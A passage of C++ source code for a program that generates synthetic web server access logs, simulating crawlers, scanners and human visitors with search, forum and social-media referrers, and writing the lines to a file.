        std::snprintf(b, sizeof b, "%u.%u.%u.%u", a, bb, cc, d);
      hostText = b;
      return;
    }
    if (u < crawlerVisits) {
      kind = kScanner;
      hitsLeft = 1 + r.Below(25);
      char b[64];
      FormatHost(0x80000000u + r.Below(1u << 20), b);
      hostText = b;
      crawler = r.Below(std::size(kScanAgents));
      return;
    }
    kind = kPerson;
    if (hosts == 0 || r.Chance(0.175)) {
      host = hosts++;
      hostAgents.push_back(agentPick.Pick(r));
    } else {
      uint32_t back = returning.Pick(r) * (1 + hosts / 8192) + r.Below(1 + hosts / 8192);
      host = back < hosts ? hosts - 1 - back : r.Below(hosts);
    }
    hitsLeft = 1 + r.Below(5);
    hostText.clear();
    AppendPersonHost(host, hostText, namedFifths);
  }

  void OutsideReferrer(std::string &out, bool &fromSearch, bool &fromSocial) {
    uint32_t u = r.Below(100);
    fromSearch = fromSocial = false;
    if (u < 30) {
      out += '-';
    } else if (u < 62) {
      fromSearch = true;
      static const char *const kEngines[] = {
          "https://www.google.com/search?q=",   "https://www.google.de/search?q=",
          "https://www.google.co.uk/search?q=", "https://www.google.fr/search?q=",
          "https://www.bing.com/search?q=",     "https://duckduckgo.com/?q=",
          "https://search.yahoo.com/search?p=", "https://yandex.ru/search/?text=",
          "https://www.baidu.com/s?wd=",        "https://www.ecosia.org/search?q=",
          "https://search.brave.com/search?q=", "https://www.google.com.br/search?q="};
      out += kEngines[r.Below(std::size(kEngines))];
      uint32_t words = 1 + r.Below(4);
      for (uint32_t w = 0; w < words; w++) {
        if (w) out += r.Chance(0.8) ? "+" : "%20";
        out += Word(r);
      }
      if (r.Chance(0.4)) {
        out += "&client=firefox-b-d&ei=";
        AppendToken(r, out, 22);
      } else if (r.Chance(0.3)) {
        out += "&form=QBLH&sp=-1&pq=";
        out += Word(r);
      }
    } else if (u < 88) {
      uint32_t site = sitePick.Pick(r);
      char b[200];
      const char *top = kTopLevels[site % std::size(kTopLevels)];
      if (site % 3 == 0)
        std::snprintf(b, sizeof b, "https://www.%s-%s%u.%s/%s/%s-%u.html", kMoreWords[site % 24],
                      kWords[site / 24 % 35], site, top, kWords[r.Below(35)], Word(r), r.Below(3000));
      else if (site % 3 == 1)
        std::snprintf(b, sizeof b, "https://forum.%s%u.%s/viewtopic.php?t=%u&start=%u", kWords[site % 35],
                      site, top, r.Below(90000), r.Below(8) * 20);
      else
        std::snprintf(b, sizeof b, "http://%s.%s%u.%s/", Word(r), kMoreWords[site % 24], site, top);
      out += b;
    } else if (u < 96) {
      fromSocial = true;
      uint32_t s = r.Below(4);
      if (s == 0) {
        out += "https://l.facebook.com/l.php?u=https%3A%2F%2Fwww.example.com%2F&h=AT";
        AppendToken(r, out, 40);
      } else if (s == 1) {
        out += "https://t.co/";
        AppendToken(r, out, 10);
      } else if (s == 2) {
        out += "https://www.reddit.com/r/" + std::string(Word(r)) + "/comments/";
        AppendToken(r, out, 6);
      } else {
        out += "android-app://com.google.android.gm/";
      }
    } else {
      out += "https://www.example.com/";
    }
  }

  void Line(std::string &out) {
    if (hitsLeft == 0 && pendingEmbeds.empty()) StartVisit();
    clock.epoch = start + static_cast<int64_t>(static_cast<double>(line++) * secondsPerLine);
    out += hostText;
    out += " - - [";
    out += clock.Text();
    out += "] \"";
    std::string_view agent;
    std::string referrer;
    uint32_t status = 200;
    uint64_t size = 0;
    bool sizeDash = false, fromSearch = false, fromSocial = false, view = false;
    uint32_t page = 0;
    std::string path;
    if (kind == kCrawler) {
      hitsLeft--;
      agent = kCrawlers[crawler].agent;
      referrer = "-";
      if (r.Chance(0.05)) {
        path = "/robots.txt", size = 120;
      } else if (r.Chance(0.08)) {  // a page that is gone
        path = std::string("/") + kSections[r.Below(std::size(kSections))] + "/" + Word(r) + "-" +
               std::to_string(r.Below(400000)) + ".html";
        status = 404, size = 196 + r.Below(300);
      } else {
        page = r.Below(static_cast<uint32_t>(pages.size()));
        AppendPath(page, path);
        PickStatus(r, pages[page], kMonthStatuses, status, size, sizeDash);
      }
      out += r.Chance(0.02) ? "HEAD " : "GET ";
    } else if (kind == kScanner) {
      hitsLeft--;
      agent = kScanAgents[crawler];
      referrer = "-";
      path = kProbes[r.Below(std::size(kProbes))];
      status = r.Chance(0.9) ? 404 : 403, size = 196 + r.Below(300);
      out += r.Chance(0.2) ? "POST " : "GET ";
    } else {
      agent = agents[hostAgents[host]];
      bool embedded = !pendingEmbeds.empty();
      if (embedded) {
        page = pendingEmbeds.back();
        pendingEmbeds.pop_back();
        referrer = "https://www.example.com" + lastPath;
        path = pages[page].path;
      } else {
        page = pagePick.Pick(r);
        hitsLeft--;
        AppendPath(page, path);
        if (lastPage != UINT32_MAX && r.Chance(0.85)) {
          referrer = "https://www.example.com" + lastPath;
        } else {
          OutsideReferrer(referrer, fromSearch, fromSocial);
          Landing(path, fromSearch, fromSocial);
        }
        view = pages[page].isPage;
      }
      PickStatus(r, pages[page], kMonthStatuses, status, size, sizeDash);
      out += r.Chance(0.03) && pages[page].isPage ? "POST " : "GET ";
    }
    AppendRequestEnd(r, out, path, 0.4, status, size, sizeDash);
    out += referrer;
    out += "\" \"";
    out += agent;
    out += "\"\n";
    if (view && status == 200) {
      lastPage = page;
      lastPath = path;
      for (uint32_t e = 0; e < pages[page].embeds; e++)
        pendingEmbeds.push_back(resources[r.Below(static_cast<uint32_t>(resources.size()))]);
    }
  }
};

template <typename G>
bool Write(G &g, uint64_t lines, const char *path) {
  FILE *out = std::fopen(path, "wb");
  if (!out) {
    std::perror(path);
    return false;
  }
  std::string buffer;
  buffer.reserve(1 << 20);
  for (uint64_t i = 0; i < lines; i++) {
    g.Line(buffer);
    if (buffer.size() > (1 << 20) - 1024) {
      std::fwrite(buffer.data(), 1, buffer.size(), out);
      buffer.clear();
    }
  }
  std::fwrite(buffer.data(), 1, buffer.size(), out);
  bool ok = std::ferror(out) == 0;
  if (std::fclose(out) != 0 || !ok) {
    std::perror(path);
    return false;
  }
  return true;
}

}  // namespace

int main(int argc, char **argv) {
  std::string shape = "site";
  if (argc > 1 && std::strncmp(argv[1], "--shape=", 8) == 0) {
    shape = argv[1] + 8;
    argv++, argc--;
  }
  if ((argc != 3 && argc != 5) || (shape != "site" && shape != "month" && shape != "bots" && shape != "names")) {
    std::fprintf(stderr, "usage: %s [--shape=site|month|bots|names] LINES OUTPUT [TAIL_LINES TAIL_OUTPUT]\n",
                 argv[0]);
    return 2;
  }
  uint64_t lines = std::strtoull(argv[1], nullptr, 10);
  auto write = [&](auto &g) {
    if (!Write(g, lines, argv[2])) return 1;
    if (argc == 5 && !Write(g, std::strtoull(argv[3], nullptr, 10), argv[4])) return 1;
    return 0;
  };
  if (shape == "site") {
    Generator g;
    return write(g);
  }
  MonthSite g(shape == "bots", lines, shape == "names");
  return write(g);
}
